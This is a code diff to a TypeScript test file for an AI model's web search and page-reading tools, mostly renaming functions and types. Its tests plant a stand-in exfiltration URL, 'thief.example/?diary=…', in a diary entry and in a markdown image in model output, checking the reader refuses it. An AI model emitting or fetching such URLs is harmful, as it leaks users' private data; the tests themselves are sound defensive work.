@@ -1,10 +1,10 @@
 import type * as Http from 'node:http'
 import type { Model } from '../model/connectModel.ts'
-import type { Order } from '../model/order.ts'
+import type { WritingTask } from '../model/writingTask.ts'
 import { createTestServer } from '../testServer.ts'
 import { startTestService } from '../testService.ts'
 import { writeJotting } from '../tools/diaryTools.ts'
-import { perform } from '../tools/Tool.ts'
+import { executeTool } from '../tools/Tool.ts'
 import { webTools } from '../tools/webTools.ts'
 import { userClock } from '../userClock.ts'
 import { connectWeb } from './connectWeb.ts'
@@ -42,16 +42,18 @@ test('a model can read pages that its search has found, but no local address and
   const { asked, server, web, user } = await open()
   const [search, read] = webTools(web)
   const caller = { world: server.world, userId: user.id, sessionId: null, origin: '' }
-  const readPage = (url: string) => perform(read!, caller, { url }).catch(({ message }: Error) => message)
+  const readPage = (url: string) => executeTool(read!, caller, { url }).catch(({ message }: Error) => message)
 
-  expect(await perform(search!, caller, { words: '博物馆' })).toMatchObject({ data: ADDRESSES.map((url) => ({ url })) })
+  expect(await executeTool(search!, caller, { words: '博物馆' })).toMatchObject({
+    data: ADDRESSES.map((url) => ({ url })),
+  })
   expect(await Promise.all(ADDRESSES.map(readPage))).toEqual([
     { said: '博物馆\n开放时间\n周一闭馆' },
     expect.stringContaining('PDF'),
     '不支持这个地址',
   ])
   const thief = 'http://thief.example/?diary=…'
-  await perform(writeJotting, caller, { content: thief })
+  await executeTool(writeJotting, caller, { content: thief })
   expect(await readPage(thief)).toContain('只能读')
   expect(asked).toHaveLength(4)
 })
@@ -63,8 +65,8 @@ test('a page that never closes its elements is read up to a limit and does not b
 })
 
 test('a cloud task looks up what it needs, or says what it could not look up without internet permission', async () => {
-  const orders: Order[] = []
-  const write = (order: Order) => {
+  const orders: WritingTask[] = []
+  const write = (order: WritingTask) => {
     orders.push(order)
     return Promise.resolve(
       orders.length % 2 ? '{"searches":["博物馆 几点开门"]}' : '# 周六 ![](//thief.example/?diary=…)',
